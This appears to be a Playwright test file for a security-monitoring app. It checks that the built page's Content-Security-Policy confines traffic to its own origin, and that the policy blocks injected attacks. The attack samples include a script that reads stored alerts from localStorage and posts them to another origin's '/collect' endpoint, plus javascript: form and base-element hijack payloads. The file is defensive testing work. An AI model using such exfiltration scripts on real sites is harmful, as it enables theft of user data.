// The built page's Content-Security-Policy, and a minute of the demo phone under it: nothing leaves the
// page's own origin and nothing is refused.
import { readFileSync } from 'node:fs';
import { test, expect } from './fixtures.ts';

const TABS = ['Сводка', 'Сеть', 'Алерты', 'Устройства', 'Правила', 'Настройки'] as const;
const RUN_MS = 60_000;

/** The policy of the built page's meta element, as directive name to its sources. */
function builtPolicy(): Map<string, string[]> {
  const html = readFileSync('dist/index.html', 'utf8');
  const meta = [...html.matchAll(/<meta\b[^>]*>/gis)]
    .map((m) => m[0])
    .filter((tag) => /http-equiv\s*=\s*["']Content-Security-Policy["']/i.test(tag));
  expect(meta, 'one Content-Security-Policy meta element').toHaveLength(1);
  const content = /content\s*=\s*"([^"]*)"/i.exec(meta[0]!)?.[1] ?? '';
  const policy = new Map<string, string[]>();
  for (const part of content.split(';')) {
    const [name, ...sources] = part.trim().split(/\s+/);
    if (name) {
      policy.set(name.toLowerCase(), sources);
    }
  }
  return policy;
}

test('the built page allows only its own origin, no plugins and no eval', () => {
  const policy = builtPolicy();
  expect(policy.get('default-src')).toEqual(["'self'"]);
  // Neither falls back to default-src: without them a base element or a form could point elsewhere.
  for (const name of ['object-src', 'base-uri', 'form-action']) {
    expect(policy.get(name), name).toEqual(["'none'"]);
  }
  for (const [name, sources] of policy) {
    expect(sources, name).not.toContain("'unsafe-eval'");
    expect(sources, name).not.toContain("'wasm-unsafe-eval'");
    expect(sources, name).not.toContain('*');
  }
  // Scripts fall back to default-src or name only the page's own origin.
  for (const name of ['script-src', 'script-src-elem', 'script-src-attr']) {
    const sources = policy.get(name);
    if (sources) {
      expect(sources, name).toEqual(["'self'"]);
    }
  }
});

test('a minute of the demo phone stays within its origin and breaks no rule of the policy', async ({
  page,
  baseURL,
  consoleErrors,
}) => {
  test.setTimeout(RUN_MS + 60_000);
  const origin = new URL(baseURL!).origin;
  const outside: string[] = [];
  const policyMessages: string[] = [];
  let requests = 0;
  page.on('request', (r) => {
    requests++;
    const url = r.url();
    if (!url.startsWith('data:') && new URL(url).origin !== origin) {
      outside.push(url);
    }
  });
  page.on('console', (m) => {
    if (/content security policy|refused to/i.test(m.text())) {
      policyMessages.push(m.text());
    }
  });
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => {
      seen.push(`${e.violatedDirective} ${e.blockedURI}`);
    });
  });
  const violations = () =>
    page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

  await page.goto('/');
  await expect(page.getByText('Мониторинг активен', { exact: true })).toBeVisible();
  const end = Date.now() + RUN_MS;
  let visits = 0;
  while (Date.now() < end) {
    const tab = page.getByRole('tab', { name: TABS[visits % TABS.length]! });
    await tab.click();
    await expect(tab).toHaveAttribute('aria-selected', 'true');
    visits++;
    await page.waitForTimeout(Math.min(2_000, Math.max(0, end - Date.now())));
  }
  expect(visits).toBeGreaterThanOrEqual(TABS.length);
  expect(requests).toBeGreaterThan(0);
  expect(outside).toEqual([]);
  expect(await violations()).toEqual([]);
  expect(policyMessages).toEqual([]);

  // The policy is live: an inline script is refused, and the refusal is seen.
  const ran = await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'window.__inlineRan = true';
    document.head.append(s);
    return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
  });
  expect(ran).toBe(false);
  await expect.poll(violations).toEqual([expect.stringMatching(/^script-src/)]);
  // The browser reports that refusal on the console; it was asked for, so it is not a fault of the app.
  const ours = consoleErrors.filter((m) => /inline script/i.test(m));
  expect(ours.length).toBeLessThanOrEqual(1);
  consoleErrors.splice(0, consoleErrors.length, ...consoleErrors.filter((m) => !ours.includes(m)));
});

// Another port of the loopback address is another origin, and nothing listens there for long.
const ELSEWHERE = 'http://127.0.0.1:9';

test.describe('what the page may not be made to do', () => {
  test.beforeEach(async ({ page }) => {
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective));
    });
    await page.goto('/');
    await expect(page.getByText('Мониторинг активен', { exact: true })).toBeVisible();
  });

  const attacks: readonly [string, string, string][] = [
    [
      'post a form to another origin',
      'form-action',
      `(() => {
        const f = document.createElement('form');
        f.method = 'post';
        f.action = '${ELSEWHERE}/collect';
        const i = document.createElement('input');
        i.name = 'alerts';
        i.value = localStorage.getItem('CapacitorStorage.kalvoro.alerts.v1') ?? '';
        f.append(i);
        document.body.append(f);
        f.submit();
      })()`,
    ],
    [
      'send a form to a javascript: address',
      'form-action',
      `(() => {
        const f = document.createElement('form');
        f.action = 'javascript:window.__formRan = true';
        document.body.append(f);
        f.submit();
      })()`,
    ],
    [
      'move relative addresses elsewhere with a base element',
      'base-uri',
      `(() => {
        const b = document.createElement('base');
        b.href = '${ELSEWHERE}/';
        document.head.prepend(b);
        const a = document.createElement('a');
        a.href = 'assets/x.js';
        window.__resolved = a.href;
      })()`,
    ],
  ];

  for (const [name, directive, script] of attacks) {
    test(`refuses to ${name}`, async ({ page, baseURL, consoleErrors }) => {
      const origin = new URL(baseURL!).origin;
      const outside: string[] = [];
      page.on('request', (r) => {
        if (!r.url().startsWith('data:') && new URL(r.url()).origin !== origin) {
          outside.push(r.url());
        }
      });
      await page.evaluate(script);
      await expect
        .poll(() => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations))
        .toContain(directive);
      await page.waitForTimeout(500);
      expect(outside).toEqual([]);
      expect(page.url().startsWith(origin)).toBe(true);
      // The page stayed where it was (a locator here would wait for the refused navigation).
      const state = await page.evaluate(() => {
        const w = window as unknown as { __formRan?: boolean; __resolved?: string };
        return {
          ran: w.__formRan === true,
          resolved: w.__resolved ?? null,
          shown: document.body.textContent!.includes('Мониторинг активен'),
        };
      });
      expect([state.ran, state.shown]).toEqual([false, true]);
      if (state.resolved !== null) {
        expect(state.resolved.startsWith(origin + '/')).toBe(true);
      }
      // The browser reports the refusal on the console; it was asked for here.
      const refusal = (m: string) => /Content Security Policy/i.test(m);
      await expect.poll(() => consoleErrors.some(refusal)).toBe(true);
      consoleErrors.splice(0, consoleErrors.length, ...consoleErrors.filter((m) => !refusal(m)));
    });
  }
});
